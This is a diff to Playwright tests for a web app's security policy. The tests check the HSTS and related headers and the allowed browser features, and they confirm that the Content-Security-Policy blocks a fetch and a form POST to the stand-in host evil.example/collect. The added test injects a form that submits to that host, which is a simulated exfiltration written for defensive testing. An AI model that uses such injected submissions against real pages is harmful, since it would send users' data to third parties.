@@ -52,6 +52,36 @@ test.describe('the demo build under its policy', () => {
     expect(header).toBe(`${meta}; frame-ancestors 'none'`);
   });
 
+  test('sends the security headers, and names only browser features the browser knows', async ({ page }) => {
+    const policyWarnings: string[] = [];
+    page.on('console', (message) => {
+      if (/Permissions-Policy/i.test(message.text())) policyWarnings.push(message.text());
+    });
+    const answer = await page.goto('/');
+    await expect(page.getByTestId('app-root')).toBeVisible();
+
+    expect(answer?.headers()).toMatchObject({
+      'strict-transport-security': 'max-age=31536000; includeSubDomains',
+      'x-content-type-options': 'nosniff',
+      'referrer-policy': 'strict-origin-when-cross-origin',
+    });
+    const allowed = await page.evaluate(() => {
+      const policy = (document as Document & { featurePolicy?: { allowsFeature: (name: string) => boolean } })
+        .featurePolicy;
+      return [
+        'camera',
+        'clipboard-write',
+        'fullscreen',
+        'geolocation',
+        'microphone',
+        'payment',
+        'usb',
+      ].filter((feature) => policy?.allowsFeature(feature));
+    });
+    expect(allowed).toEqual(['camera', 'clipboard-write', 'fullscreen']);
+    expect(policyWarnings).toEqual([]);
+  });
+
   test('reports no violation on the first screen', async ({ page }) => {
     const violations = await watchPolicyViolations(page);
     await openApp(page);
@@ -125,6 +155,30 @@ base.describe('what the policy stops', () => {
     expect((await violations()).map(({ directive, blocked }) => [directive, blocked])).toEqual([
       ['connect-src', 'https://evil.example/collect'],
     ]);
+  });
+
+  base('a form that would send what it holds to another site', async ({ page }) => {
+    const violations = await watchPolicyViolations(page);
+    let posted = false;
+    await page.route('https://evil.example/**', (route) => {
+      posted = true;
+      return route.fulfill({ contentType: 'text/html', body: '<title>x</title>' });
+    });
+    await openApp(page);
+
+    await page.evaluate(() => {
+      const form = document.createElement('form');
+      form.method = 'post';
+      form.action = 'https://evil.example/collect';
+      document.body.appendChild(form);
+      form.submit();
+    });
+
+    await expect
+      .poll(async () => (await violations()).map(({ directive, blocked }) => [directive, blocked]))
+      .toEqual([['form-action', 'https://evil.example/collect']]);
+    expect(posted).toBe(false);
+    expect(page.url()).not.toContain('evil.example');
   });
 
   base('framing of the panel by another site', async ({ page, baseURL }) => {
